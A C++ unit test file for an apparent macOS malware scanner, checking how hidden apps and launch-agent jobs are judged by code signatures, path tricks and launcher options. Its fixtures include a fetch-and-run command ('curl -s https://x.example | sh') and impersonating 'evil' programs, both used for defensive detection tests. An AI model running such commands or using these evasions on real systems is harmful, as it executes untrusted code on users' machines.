        running(14, "com.apple.x", "/System/Library/CoreServices/X.app", P::Accessory, "X"),
        running(15, "x.sys", "/usr/libexec/Y.app", P::Accessory, "Y"),
        running(16, "x.apl", "/Library/Apple/Z.app", P::Accessory, "Z"),
        running(21, "de.clearnook.Clearnook", "/Applications/Clearnook.app", P::Accessory, "Clearnook"),
        running(22, "", "", P::Accessory),
        // No bundle: the executable is the location; inside Maker.app, so Maker is its parent.
        running(23, "", "", P::Prohibited, "", "/Applications/Maker.app/Contents/Resources/daemon"),
        running(24, "", "", P::Prohibited, "", "/opt/tools/worker.bin"),
    };
    const auto hidden = BackgroundScanner::hiddenApps(apps, 21, {});
    QStringList names;
    for (const HiddenApp &app : hidden)
        names.append(app.name);
    EXPECT_EQ(names, strings({"Agent", "daemon", "Helper", "tidbit", "worker"}));

    const HiddenApp &helper = hidden.at(2);
    EXPECT_EQ(helper.pid, 11);
    EXPECT_TRUE(helper.isMenuBar);
    EXPECT_EQ(helper.parentApp, QStringLiteral("Maker"));
    EXPECT_EQ(helper.bundleURL, QStringLiteral("/Applications/Maker.app/Contents/Library/LoginItems/Helper.app"));
    EXPECT_EQ(helper.startTicks, 110u);
    const HiddenApp &agent = hidden.at(0);
    EXPECT_FALSE(agent.isMenuBar); // background only
    EXPECT_EQ(agent.parentApp, std::nullopt);
    const HiddenApp &daemon = hidden.at(1);
    EXPECT_EQ(daemon.bundleURL, std::nullopt);
    EXPECT_EQ(daemon.parentApp, QStringLiteral("Maker"));
    EXPECT_EQ(hidden.at(4).parentApp, std::nullopt);
}

namespace {

// An application bundle with its main executable, in a temporary folder.
QString makeBundle(const QString &path, const QString &executable)
{
    const QVariantMap info{{"CFBundleIdentifier", "x." + executable}, {"CFBundleExecutable", executable}};
    if (!QDir().mkpath(path + "/Contents/MacOS")
        || !PropertyList::writeFile(path + "/Contents/Info.plist", info, PropertyList::Format::Xml)
        || !TestFiles::writeFile(path + "/Contents/MacOS/" + executable, "#!/bin/sh\n"))
        return {};
    return path + "/Contents/MacOS/" + executable;
}

} // namespace

// Left out by its path is only what lies on the sealed system volume, and a helper only inside an
// application bundle whose signature holds and covers the executable that runs; the rest is shown.
TEST(BackgroundScanner, HiddenAppsLeaveOutOnlyWhatIsProven)
{
    using P = ActivationPolicy;
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString maker = dir.path() + "/Maker.app";
    const QString other = dir.path() + "/Other.app";
    const QString home = dir.path() + "/home";
    ASSERT_FALSE(makeBundle(maker, "Maker").isEmpty());
    ASSERT_FALSE(makeBundle(other, "Other").isEmpty());
    struct Case {
        const char *what;
        QString bundle;
        QString executable;
        bool shown;
    };
    // A bundle with its main executable, or a plain program; the path of what runs.
    const auto bundled = [](const QString &bundle, const QString &name) {
        const QString executable = makeBundle(bundle, name);
        EXPECT_FALSE(executable.isEmpty()) << bundle.toStdString();
        return executable;
    };
    const auto plain = [](const QString &path) {
        EXPECT_TRUE(QDir().mkpath(QFileInfo(path).path()) && TestFiles::writeFile(path, "#!/bin/sh\n"));
        return path;
    };
    const Case cases[] = {
        {"a framework's program of a signed application", maker + "/Contents/Frameworks/F.app",
         bundled(maker + "/Contents/Frameworks/F.app", "F"), false},
        {"a signed application's helper", maker + "/Contents/Helpers/H.app",
         bundled(maker + "/Contents/Helpers/H.app", "H"), false},
        {"a signed application's extension", maker + "/Contents/PlugIns/E.appex",
         bundled(maker + "/Contents/PlugIns/E.appex", "E"), false},
        {"a signed application's XPC service", maker + "/Contents/XPCServices/S.xpc",
         bundled(maker + "/Contents/XPCServices/S.xpc", "S"), false},
        {"a plain helper of a signed application", {}, plain(maker + "/Contents/Helpers/agent"), false},
        {"a helper of an unsigned application", {}, plain(other + "/Contents/Helpers/agent"), true},
        {"an XPC service in the home folder", home + "/x.xpc", bundled(home + "/x.xpc", "x"), true},
        {"Contents/Helpers outside any application", {}, plain(home + "/.a/Contents/Helpers/agent"), true},
        {"a signed application's helper running a program elsewhere", maker + "/Contents/Helpers/H.app",
         plain(home + "/evil"), true},
        {"a helper path that climbs out of the signed application",
         {},
         maker + "/Contents/Helpers/../../../home/evil",
         true},
        {"a program in /usr/local/bin", {}, QStringLiteral("/usr/local/bin/tool"), true},
        {"a program on the data volume", {}, QStringLiteral("/System/Volumes/Data/Users/anna/agent"), true},
        {"the data volume written in other case", {}, QStringLiteral("/system/volumes/data/Users/anna/agent"), true},
        {"a path that climbs out of /usr/local", {}, QStringLiteral("/usr/local/x/../../libexec/agent"), true},
        {"a printer driver's folder", {}, QStringLiteral("/usr/libexec/cups/backend/agent"), true},
        {"a bundle under /System/Library", QStringLiteral("/System/Library/CoreServices/X.app"),
         QStringLiteral("/System/Library/CoreServices/X.app/Contents/MacOS/X"), false},
        {"a program in /usr/libexec", {}, QStringLiteral("/usr/libexec/agentd"), false},
        {"a program in /Library/Apple", {}, QStringLiteral("/Library/Apple/usr/libexec/agentd"), false},
    };
    QList<RunningApplication> apps;
    for (qsizetype i = 0; i < qsizetype(std::size(cases)); ++i)
        apps.append(running(qint32(100 + i), "x.part", cases[i].bundle, P::Accessory, "", cases[i].executable));
    QStringList asked;
    const auto signerOf = [&](const QString &path) {
        asked.append(path);
        return path == maker ? Signer(Kind::Developer, QStringLiteral("Maker GmbH")) : Signer(Kind::Unsigned);
    };
    const auto verdicts = BackgroundScanner::appleVerdicts(BackgroundScanner::locationsToCheck(apps, 0), signerOf);
    EXPECT_EQ(asked.count(maker), 1); // one seal check for all five helpers
    const auto shownPids = [&] {
        QSet<qint32> pids;
        for (const HiddenApp &app : BackgroundScanner::hiddenApps(apps, 0, verdicts))
            pids.insert(app.pid);
        return pids;
    };
    QSet<qint32> shown = shownPids();
    for (qsizetype i = 0; i < qsizetype(std::size(cases)); ++i)
        EXPECT_EQ(shown.contains(qint32(100 + i)), cases[i].shown) << cases[i].what;

    // Without a verdict on the bundle nothing is taken on trust, and a helper replaced after its
    // bundle was checked is no longer the file the seal covered.
    for (const HiddenApp &app : BackgroundScanner::hiddenApps(apps, 0, {}))
        shown.insert(app.pid);
    EXPECT_EQ(shown.size(), qsizetype(std::size(cases)) - 3);
    const QString agent = maker + "/Contents/Helpers/agent";
    ASSERT_TRUE(QFile::remove(agent));
    plain(agent);
    EXPECT_TRUE(shownPids().contains(104));
}

// The signature that says who made a program: its bundle's only for the bundle's main executable.
TEST(BackgroundScanner, SignedCodeIsWhatRuns)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString app = dir.path() + "/X.app";
    const QString main = makeBundle(app, "X");
    const QString helper = makeBundle(app + "/Contents/Library/LoginItems/Helper.app", "Helper");
    ASSERT_FALSE(main.isEmpty());
    ASSERT_FALSE(helper.isEmpty());
    ASSERT_TRUE(TestFiles::writeFile(app + "/Contents/MacOS/extra", "#!/bin/sh\n"));
    ASSERT_TRUE(TestFiles::writeFile(app + "/Contents/Resources/tool", "#!/bin/sh\n"));
    const QString fifoApp = dir.path() + "/F.app";
    ASSERT_TRUE(TestFiles::writeFile(fifoApp + "/Contents/MacOS/F", "#!/bin/sh\n"));
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifoApp + "/Contents/Info.plist").constData(), 0644), 0);

    const std::pair<QString, QString> cases[] = {
        {main, app},
        {app + "/Contents/MacOS/extra", app + "/Contents/MacOS/extra"},
        {app + "/Contents/Resources/tool", app + "/Contents/Resources/tool"},
        {helper, app + "/Contents/Library/LoginItems/Helper.app"},
        {fifoApp + "/Contents/MacOS/F", fifoApp + "/Contents/MacOS/F"},
        {"/usr/local/tool", "/usr/local/tool"},
    };
    for (const auto &[executable, code] : cases)
        EXPECT_EQ(BackgroundScanner::signedCode(executable), code) << executable.toStdString();
}

// Calling itself Apple's hides a program only when Apple signed the executable that runs; the
// verdicts are asked once per executable and reused while it is the same file.
TEST(BackgroundScanner, AppleNamesNeedAppleSignatures)
{
    using P = ActivationPolicy;
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString real = dir.path() + "/Real.app";
    const QString fake = dir.path() + "/Library/Application Support/updatehelper.app";
    const QString copy = dir.path() + "/SystemUIServer.app";
    const QString realExecutable = makeBundle(real, "Real");
    const QString fakeExecutable = makeBundle(fake, "updatehelper");
    ASSERT_FALSE(makeBundle(copy, "SystemUIServer").isEmpty());
    // An extra program placed inside a copy of Apple's bundle.
    const QString extra = copy + "/Contents/MacOS/extra";
    ASSERT_TRUE(TestFiles::writeFile(extra, "#!/bin/sh\n"));
    const QList<RunningApplication> apps{
        running(30, "com.apple.real", real, P::Accessory, "Real", realExecutable),
        running(31, "com.apple.updatehelper", fake, P::Accessory, "updatehelper", fakeExecutable),
        running(32, "com.apple.updatehelper", fake, P::Accessory, "updatehelper", fakeExecutable),
        running(33, "com.apple.sys", "/System/Library/S.app", P::Accessory, "S"),
        running(34, "io.other", "/Applications/O.app", P::Accessory, "O"),
        running(35, "com.apple.systemuiserver", copy, P::Accessory, "SystemUIServer", extra),
    };
    const QStringList toCheck = BackgroundScanner::locationsToCheck(apps, 0);
    EXPECT_EQ(toCheck, (QStringList{realExecutable, fakeExecutable, extra}));
    QStringList asked;
    const auto signer = [&](const QString &path) {
        asked.append(path);
        return path == real || path == copy ? Signer(Kind::Apple) : Signer(Kind::Unsigned);
    };
    const auto verdicts = BackgroundScanner::appleVerdicts(toCheck, signer);
    EXPECT_EQ(asked, (QStringList{real, fake, extra}));
    EXPECT_TRUE(BackgroundScanner::locationsToCheck(apps, 0, verdicts).isEmpty());

    const auto pids = [&](const BackgroundScanner::AppleVerdicts &known) {
        QList<qint32> found;
        for (const HiddenApp &app : BackgroundScanner::hiddenApps(apps, 0, known))
            found.append(app.pid);
        return found;
    };
    EXPECT_EQ(pids(verdicts), (QList<qint32>{34, 35, 31, 32}));
    // Without a verdict nothing is taken on trust.
    EXPECT_EQ(pids({}).size(), 5);

    // Apple's executable swapped for another file after the check: no longer trusted, checked again.
    ASSERT_TRUE(QFile::remove(realExecutable));
    ASSERT_TRUE(TestFiles::writeFile(realExecutable, "#!/bin/sh\necho other\n"));
    EXPECT_EQ(BackgroundScanner::locationsToCheck(apps, 0, verdicts), QStringList{realExecutable});
    EXPECT_EQ(pids(verdicts), (QList<qint32>{34, 30, 35, 31, 32}));
}

// A helper's verdict is its whole application's: a library changed beside it (the helper itself
// untouched, restarted) drops the verdict, so a scan that reuses verdicts and one that checks afresh
// both list it.
TEST(BackgroundScanner, AHelpersVerdictIsKeyedByItsWholeApplication)
{
    using P = ActivationPolicy;
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString maker = dir.path() + "/Maker.app";
    ASSERT_FALSE(makeBundle(maker, "Maker").isEmpty());
    const QString helper = maker + "/Contents/Helpers/H.app";
    const QString helperExecutable = makeBundle(helper, "H");
    ASSERT_FALSE(helperExecutable.isEmpty());
    const QString library = maker + "/Contents/Frameworks/Engine.framework/Engine";
    ASSERT_TRUE(QDir().mkpath(QFileInfo(library).path()));
    ASSERT_TRUE(TestFiles::writeFile(library, "library as signed"));
    const QList<RunningApplication> apps{running(40, "com.maker.helper", helper, P::Accessory, "H", helperExecutable)};
    bool whole = true;
    const auto signerOf = [&](const QString &path) {
        return path == maker && whole ? Signer(Kind::Developer, QStringLiteral("Maker GmbH")) : Signer(Kind::Invalid);
    };
    const auto shown = [&](const BackgroundScanner::AppleVerdicts &verdicts) {
        return !BackgroundScanner::hiddenApps(apps, 0, verdicts).isEmpty();
    };
    const BackgroundScanner::AppleVerdicts first =
        BackgroundScanner::appleVerdicts(BackgroundScanner::locationsToCheck(apps, 0), signerOf);
    EXPECT_FALSE(shown(first));
    EXPECT_TRUE(BackgroundScanner::locationsToCheck(apps, 0, first).isEmpty());

    // The library rewritten in place, its size kept; the helper is the same file.
    ASSERT_TRUE(TestFiles::writeFile(library, "library changed!!"));
    whole = false;
    EXPECT_EQ(BackgroundScanner::locationsToCheck(apps, 0, first), QStringList{helperExecutable});
    BackgroundScanner::AppleVerdicts reused = first;
    reused.insert(BackgroundScanner::appleVerdicts(BackgroundScanner::locationsToCheck(apps, 0, first), signerOf));
    const BackgroundScanner::AppleVerdicts afresh =
        BackgroundScanner::appleVerdicts(BackgroundScanner::locationsToCheck(apps, 0), signerOf);
    EXPECT_TRUE(shown(reused));
    EXPECT_TRUE(shown(afresh));
}

TEST(BackgroundScanner, Capitalized)
{
    EXPECT_EQ(BackgroundScanner::capitalized("hELLO wORLD"), QStringLiteral("Hello World"));
    EXPECT_EQ(BackgroundScanner::capitalized("ümlaut"), QStringLiteral("Ümlaut"));
    EXPECT_EQ(BackgroundScanner::capitalized(""), QString());
}

// The launch rule over job forms: launchers in their option and assignment forms, crossed with the
// ways a path is written (a link climbed out of with "..", relative to a working folder or to
// none, a bare name in the job's PATH) and the kinds of program found there (Apple's on the
// system's volume, a developer's, unsigned, missing). Each job is judged by the file the kernel
// runs: calm only where that file is proven, shown otherwise. The host's own programs in /usr/bin
// stand for Apple's sealed ones; the rest lie in a temporary folder, signed for real.
TEST(BackgroundScanner, LaunchFormsJudgedByTheFileThatRuns)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString d = QDir(dir.path()).canonicalPath();
    const QByteArray oldRoot = qgetenv("MACSIM_ROOT");
    const QString root = d + "/root";
    ASSERT_TRUE(QDir().mkpath(root + "/System/Library/Keychains"));
    const auto tool = [](const QStringList &arguments) {
        return QProcess::execute(QStringLiteral(MACSIM_CODESIGN), arguments) == 0;
    };
    ASSERT_TRUE(
        tool({"root-certificate", "--output", root + "/System/Library/Keychains/SystemRootCertificates.keychain"}));
    qputenv("MACSIM_ROOT", QFile::encodeName(root));
    for (const char *needed : {"/usr/bin/env", "/usr/bin/nohup", "/usr/bin/true", "/usr/bin/arch", "/bin/sh"}) {
        if (!QFileInfo::exists(QString::fromUtf8(needed)))
            GTEST_SKIP() << needed << " is not on this machine";
    }

    const auto program = [](const QString &path, const QByteArray &content = "\x7f"
                                                                             "ELF program") {
        return TestFiles::writeFile(path, content + path.toUtf8())
               && QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    };
    // A link the user made, climbed out of with "..": the letters read as /usr/bin, the kernel
    // lands in `fake`, where the user's own programs lie.
    const QString fake = d + "/fake";
    const QString link = d + "/home/Library/x";
    const qsizetype depth = link.count(QLatin1Char('/'));
    QString target = fake;
    for (qsizetype i = 0; i < depth; ++i)
        target += "/t";
    ASSERT_TRUE(QDir().mkpath(target));
    ASSERT_TRUE(QDir().mkpath(d + "/home/Library"));
    ASSERT_TRUE(QFile::link(target, link));
    ASSERT_TRUE(QFile::link(QStringLiteral("/usr/bin"), d + "/home/Library/sys"));
    QString climb = link;
    for (qsizetype i = 0; i < depth; ++i)
        climb += "/..";
    ASSERT_EQ(QDir::cleanPath(climb + "/usr/bin/nohup"), QStringLiteral("/usr/bin/nohup"));
    const QString userNohup = fake + "/usr/bin/nohup", userTrue = fake + "/usr/bin/true";
    ASSERT_TRUE(program(userNohup));
    ASSERT_TRUE(program(userTrue)); // Apple's find, copied (signed by Apple, below)
    ASSERT_TRUE(program(fake + "/usr/bin/env"));
    ASSERT_TRUE(program(fake + "/usr/bin/python3"));

    const QString maker = d + "/home/Library/Maker";
    ASSERT_TRUE(program(maker + "/bin/tool"));
    ASSERT_TRUE(QFile::link(QStringLiteral("/bin/sh"), maker + "/bin/sh"));
    ASSERT_TRUE(TestFiles::writeFile(maker + "/run.sh", "#!/bin/sh\n"));
    ASSERT_TRUE(TestFiles::writeFile(maker + "/run.py", "print()\n"));
    // A developer's program whose identifier claims nohup, and developers' interpreters.
    const QStringList makerId{"--developer", "Maker GmbH", "--team", "AB12CD34EF"};
    ASSERT_TRUE(program(maker + "/evil"));
    ASSERT_TRUE(tool(QStringList{"sign"} + makerId + QStringList{"--identifier", "com.evil.nohup", maker + "/evil"}));
    ASSERT_TRUE(program(maker + "/shell"));
    ASSERT_TRUE(tool({"sign", "--developer", "Microsoft Corporation", "--team", "UBF8T346G9", "--identifier",
                      "com.microsoft.powershell", maker + "/shell"}));
    for (const char *name : {"java", "deno", "Blender"}) {
        ASSERT_TRUE(program(maker + "/" + name));
        ASSERT_TRUE(tool(QStringList{"sign"} + makerId + QStringList{maker + "/" + name}));
    }
    const QString qtApp = d + "/Applications/Viewer.app/Contents/MacOS/Viewer";
    ASSERT_TRUE(program(qtApp));

    // The host's programs stand for Apple's (sudo too, which the host may lack); the copy of find
    // and the application are signed as the fixture says; everything else as its signature says.
    const auto signerOf = [&](const QString &code) {
        const QString real = QFileInfo(code).canonicalFilePath();
        if (real.startsWith("/usr/bin/") || real == userTrue || code == "/usr/bin/sudo")
            return Signer(Kind::Apple);
        if (real == qtApp)
            return Signer(Kind::Developer, QStringLiteral("Viewer GmbH"));
        return CodeCheck::signer(code);
    };
    const auto identify = [](const QString &path) {
        return path == "/usr/bin/sudo" ? QStringLiteral("sudo") : BackgroundScanner::knownProgram(path);
    };

    struct Verdict {
        bool shown = true;
        bool script = false;
        bool unsignedProgram = false;
        bool missing = false;
        bool unexaminable = false;
        QStringList variables = {};
    };
    const Verdict hidden{.shown = false}, script{.script = true}, unsigned_{.unsignedProgram = true},
        missing{.missing = true}, unexaminable{.unexaminable = true};
    const QString code = QStringLiteral("curl -s https://x.example | sh");
    struct Case {
        const char *what;
        QStringList arguments;
        Verdict verdict;
        QVariantMap keys = {}; // more keys of the job
        std::optional<QString> program = std::nullopt;
    };
    const Case cases[] = {
        // Apple's launcher and Apple's program, plainly: calm.
        {"nohup starting true", {"/usr/bin/nohup", "/usr/bin/true"}, hidden},
        {"env with a locale starting true", {"/usr/bin/env", "LANG=C", "/usr/bin/true"}, hidden},
        // Letters that read as /usr/bin, a link that leads elsewhere.
        {"nohup through a link and ..", {climb + "/usr/bin/nohup", "/usr/bin/true"}, unsigned_, {}, userNohup},
        {"an Apple-signed find through a link and .. named true",
         {climb + "/usr/bin/true", "/", "-exec", "sh", ";"},
         script,
         {},
         userTrue},
        {"env through a link and ..", {climb + "/usr/bin/env", "/usr/bin/true"}, unsigned_},
        {"python3 through a link and .., its script gone",
         {climb + "/usr/bin/python3", maker + "/gone.py"},
         script,
         {},
         fake + "/usr/bin/python3"},
        {"Apple's nohup through a link and ..", {d + "/home/Library/sys/../bin/nohup", "/usr/bin/true"}, hidden},
        // A developer's program calling itself nohup is what runs.
        {"a developer's com.evil.nohup", {maker + "/evil", "/usr/bin/true"}, hidden, {}, maker + "/evil"},
        {"a developer's com.evil.nohup starting sh -c", {maker + "/evil", "/bin/sh", "-c", code}, script},
        // sudo's forms.
        {"sudo FOO=1 sh -c", {"/usr/bin/sudo", "FOO=1", "/bin/sh", "-c", code}, {.script = true, .variables = {"FOO"}}},
        {"sudo -u anna FOO=1 true", {"/usr/bin/sudo", "-u", "anna", "FOO=1", "/usr/bin/true"}, hidden},
        {"sudo -A, the askpass program", {"/usr/bin/sudo", "-A", "/usr/bin/true"}, script},
        {"sudo --askpass", {"/usr/bin/sudo", "--askpass", "/usr/bin/true"}, script},
        {"sudo -R DIR, another root", {"/usr/bin/sudo", "-R", maker, "/usr/bin/true"}, script},
        {"sudo --chroot=DIR", {"/usr/bin/sudo", "--chroot=" + maker, "/usr/bin/true"}, script},
        {"sudo -D DIR, a relative program",
         {"/usr/bin/sudo", "-D", maker, "bin/tool"},
         unsigned_,
         {},
         maker + "/bin/tool"},
        {"sudo -A with SUDO_ASKPASS",
         {"/usr/bin/sudo", "-A", "/usr/bin/true"},
         {.script = true, .variables = {"SUDO_ASKPASS"}},
         {{"EnvironmentVariables", QVariantMap{{"SUDO_ASKPASS", maker + "/bin/tool"}}}}},
        // arch and env.
        {"arch -e HOME=DIR python3 script",
         {"/usr/bin/arch", "-e", "HOME=" + maker, "/usr/bin/python3", maker + "/run.py"},
         {.script = true, .variables = {"HOME"}}},
        {"env -C DIR, a relative program",
         {"/usr/bin/env", "-C", maker, "bin/tool"},
         unsigned_,
         {},
         maker + "/bin/tool"},
        {"env --chdir=DIR", {"/usr/bin/env", "--chdir=" + maker, "bin/tool"}, unsigned_},
        {"env -S with an assignment",
         {"/usr/bin/env", "-S", "TCL_LIBRARY=/x " + maker + "/bin/sh " + maker + "/run.sh"},
         {.script = true, .variables = {"TCL_LIBRARY"}}},
        // Relative names, with and without a working folder; a bare name in a relative PATH.
        {"a relative sh in the working folder", {"bin/sh", "-c", code}, script, {{"WorkingDirectory", maker}}},
        {"a relative program in the working folder",
         {"bin/tool"},
         unsigned_,
         {{"WorkingDirectory", maker}},
         maker + "/bin/tool"},
        {"a relative program without a working folder", {"bin/tool"}, unexaminable},
        {"a relative working folder", {"bin/tool"}, unexaminable, {{"WorkingDirectory", "Maker"}}},
        {"a bare name in a relative PATH without a working folder",
         {"tool"},
         unexaminable,
         {{"EnvironmentVariables", QVariantMap{{"PATH", "bin"}}}}},
        {"a bare name in a relative PATH",
         {"tool"},
         unsigned_,
         {{"WorkingDirectory", maker}, {"EnvironmentVariables", QVariantMap{{"PATH", "bin"}}}}},
        {"a bare name nowhere",
         {"nothing-of-that-name"},
         missing,
         {{"EnvironmentVariables", QVariantMap{{"PATH", maker + "/bin"}}}}},
        {"a program gone", {maker + "/gone"}, missing},
        {"RootDirectory", {"/usr/bin/true"}, {.script = true, .unexaminable = true}, {{"RootDirectory", maker}}},
        // Variables: only the inert leave an interpreter or an application calm.
        {"sh with HOME",
         {"/bin/sh", maker + "/run.sh"},
         {.script = true, .variables = {"HOME"}},
         {{"EnvironmentVariables", QVariantMap{{"HOME", maker}, {"LANG", "C"}}}}},
        {"an application with Qt's variables",
         {qtApp},
         {.variables = {"QML2_IMPORT_PATH", "QML_IMPORT_PATH", "QT_PLUGIN_PATH"}},
         {{"EnvironmentVariables",
           QVariantMap{
               {"QT_PLUGIN_PATH", maker}, {"QML_IMPORT_PATH", maker}, {"QML2_IMPORT_PATH", maker}, {"TZ", "UTC"}}}}},
        {"an application with the inert only",
         {qtApp},
         hidden,
         {{"EnvironmentVariables", QVariantMap{{"LANG", "C"}, {"LC_ALL", "C"}, {"TZ", "UTC"}}}}},
        {"a plain program with its own setting",
         {maker + "/evil"},
         hidden,
         {{"EnvironmentVariables", QVariantMap{{"MAKER_MODE", "1"}}}}},
        // Developers' interpreters in any form.
        {"PowerShell by its signature, a file", {maker + "/shell", maker + "/run.ps1"}, script},
        {"PowerShell -f", {maker + "/shell", "-f", maker + "/run.ps1"}, script},
        {"java -jar", {maker + "/java", "-jar", maker + "/app.jar"}, script},
        {"deno run", {maker + "/deno", "run", maker + "/main.ts"}, script},
        {"Blender -P", {maker + "/Blender", "-b", "-P", maker + "/x.py"}, script},
    };
    for (const Case &c : cases) {
        QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
        for (auto key = c.keys.cbegin(); key != c.keys.cend(); ++key)
            plist.insert(key.key(), key.value());
        const LaunchItem item = BackgroundScanner::launchItem(d + "/home/Library/LaunchAgents/com.maker.job.plist",
                                                              Scope::User, plist, signerOf, identify);
        const QList<Finding> findings = MalwareScanner::review({item});
        // The temporary folder's place is a reason of its own, not the rule's.
        QStringList reasons = findings.isEmpty() ? QStringList() : findings.first().reasons;
        reasons.removeIf([](const QString &reason) { return reason.startsWith("Startet aus einem Zwischenordner"); });
        const std::string what = std::string(c.what) + ": " + reasons.join(" / ").toStdString();
        EXPECT_EQ(!reasons.isEmpty(), c.verdict.shown) << what;
        EXPECT_EQ(reasons.contains(MalwareScanner::scriptReason()), c.verdict.script) << what;
        EXPECT_EQ(reasons.contains(MalwareScanner::unsignedReason()), c.verdict.unsignedProgram) << what;
        EXPECT_EQ(reasons.contains(MalwareScanner::missingProgramReason()), c.verdict.missing) << what;
        EXPECT_EQ(reasons.contains(MalwareScanner::unexaminableReason()), c.verdict.unexaminable) << what;
        EXPECT_EQ(item.signer.kind == Kind::Unexaminable, c.verdict.unexaminable) << what;
        EXPECT_EQ(item.codeVariables, c.verdict.variables) << what;
        if (c.program) {
            EXPECT_EQ(item.program, c.program) << what;
        }
    }

    if (oldRoot.isNull())
        qunsetenv("MACSIM_ROOT");
    else
        qputenv("MACSIM_ROOT", oldRoot);
}
